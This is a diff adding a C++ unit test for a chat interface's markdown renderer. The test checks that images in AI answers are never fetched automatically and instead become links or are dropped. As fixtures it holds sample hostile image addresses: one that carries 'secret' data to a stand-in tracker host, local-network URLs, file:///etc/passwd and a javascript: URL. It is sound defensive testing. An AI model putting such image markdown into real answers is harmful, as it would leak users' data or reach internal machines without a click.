@@ -434,6 +434,40 @@ TEST(ChatRowText, MarkdownRendersLinksInTheThemeColourAndDropsRawHtml) {
     EXPECT_FALSE(html.contains("<b>raw")) << "the model's own markup stays text at most";
 }
 
+TEST(ChatRowText, MarkdownImagesAreNeverFetchedAndWebOnesStayLinks) {
+    // A picture in rich text is fetched as soon as the text is shown: an answer must not make the
+    // machine call an address (a local one, or one that carries data out) without a click.
+    ChatViews views{nullptr};
+    const struct {
+        const char *name;
+        const char *markdown;
+        const char *text;  // what shows in the image's place
+        const char *href;  // the link it becomes ("" for none)
+    } cases[] = {
+        {"an address on the local network", "see ![router](http://192.168.1.1/reboot.png) now", "router", "http://192.168.1.1/reboot.png"},
+        {"data carried out in the address", "![logo](https://tracker.example/p.png?d=secret)", "logo",
+         "https://tracker.example/p.png?d=secret"},
+        {"a local file", "![passwd](file:///etc/passwd)", "passwd", ""},
+        {"a script address", "![x](javascript:alert(1))", "x", ""},
+        {"inside a table cell", "| a |\n|---|\n| ![cell](http://10.0.0.1/c.png) |", "cell", "http://10.0.0.1/c.png"},
+        {"two in one line", "![one](http://a.example/1.png) ![two](http://b.example/2.png)", "two", "http://b.example/2.png"},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.name);
+        const QString html = views.markdownHtml(QString::fromUtf8(c.markdown), "compact");
+        EXPECT_FALSE(html.contains("<img", Qt::CaseInsensitive)) << html.toStdString();
+        QTextDocument doc;
+        doc.setHtml(html);
+        EXPECT_TRUE(doc.toPlainText().contains(QString::fromUtf8(c.text))) << doc.toPlainText().toStdString();
+        QStringList hrefs;
+        for (QTextBlock b = doc.begin(); b.isValid(); b = b.next())
+            for (auto it = b.begin(); !it.atEnd(); ++it)
+                if (it.fragment().charFormat().isAnchor()) hrefs << it.fragment().charFormat().anchorHref();
+        if (*c.href) { EXPECT_TRUE(hrefs.contains(QString::fromUtf8(c.href))) << hrefs.join(' ').toStdString(); }
+        else { EXPECT_TRUE(hrefs.isEmpty()) << hrefs.join(' ').toStdString(); }
+    }
+}
+
 TEST(ChatRowText, FencedCodeBlocksAreCutFromTheProse) {
     using K = MarkdownPiece::Kind;
     const struct {
